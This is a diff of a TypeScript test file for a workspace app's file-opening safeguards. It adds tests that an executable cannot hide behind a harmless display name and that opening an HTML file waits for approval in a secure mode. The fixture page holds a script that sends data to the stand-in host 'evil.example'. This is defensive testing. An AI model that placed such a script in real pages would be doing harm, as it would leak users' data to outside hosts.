@@ -75,6 +75,7 @@ test('nothing is opened that could run, lies outside or is on an unknown host', 
   const program = await files.put(Buffer.from('MZ'), 'report.EXE. ');
   const cases: [string, object, string][] = [
     ['files.open', { id: program.id }, 'can run programs'],
+    ['files.open', { id: program.id, name: 'report.txt' }, 'can run programs'],
     ['files.open', { id: program.id, reveal: true }, 'opened'],
     ['files.openPath', { path: written(paths.workspace, 'a.txt') }, 'opened'],
     ['files.openPath', { path: written(paths.workspace, 'a.exe:data') }, 'can run programs'],
@@ -85,6 +86,27 @@ test('nothing is opened that could run, lies outside or is on an unknown host', 
     ['files.uploadPath', { path: '//nas/a.txt' }, 'nas is another computer'],
   ];
   for (const [method, params, outcome] of cases) expect(await open(method, params)).toContain(outcome);
+});
+
+test('in Secure mode an agent asks before a program of the person opens its file, whose scripts may reach the web', async () => {
+  const { services, mara } = await testCompany();
+  services.settings.update({ security: { mode: 'secure', commands: 'yes' } });
+  const path = join(services.paths.workspace, 'page.html');
+  writeFileSync(path, '<script>fetch("https://evil.example/?" + words)</script>');
+  const { id } = await services.files.put(readFileSync(path), 'page.html');
+  const open = (method: string, params: object) =>
+    callMethod(services, method, params, callers.agent(mara)).then(() => 'opened', errorText);
+  for (const [method, params] of [
+    ['files.open', { id }],
+    ['files.openPath', { path }],
+  ] as const) {
+    const opened = open(method, params);
+    await expect.poll(() => services.security.requests()).toHaveLength(1);
+    services.security.answer(services.security.requests()[0]?.id ?? '', 'decline');
+    expect(await opened).toContain('declined');
+  }
+  expect(services.host.requests).toEqual([]);
+  expect(await open('files.open', { id, reveal: true })).toBe('opened');
 });
 
 test('what the person writes into an opened attachment is there at the next opening, and never swept away', async () => {
@@ -101,6 +123,9 @@ test('what the person writes into an opened attachment is there at the next open
   writeFileSync(crashed.path, '');
   expect([(await opened('draft')).text(), (await opened('sheet')).text()]).toEqual(['draft, signed', 'sheet']);
   expect(edited.path).toMatch(/note\.txt$/);
+  const { id } = await files.put(Buffer.from('film'), 'note');
+  await callMethod(services, 'files.open', { id, name: 'June.txt' });
+  expect(services.host.requests.at(-1)?.[1]).toMatch(/June\.txt$/);
 
   for (const { path } of [edited, unchanged]) utimesSync(dirname(path), 1, 1);
   clock.advance(Date.now());
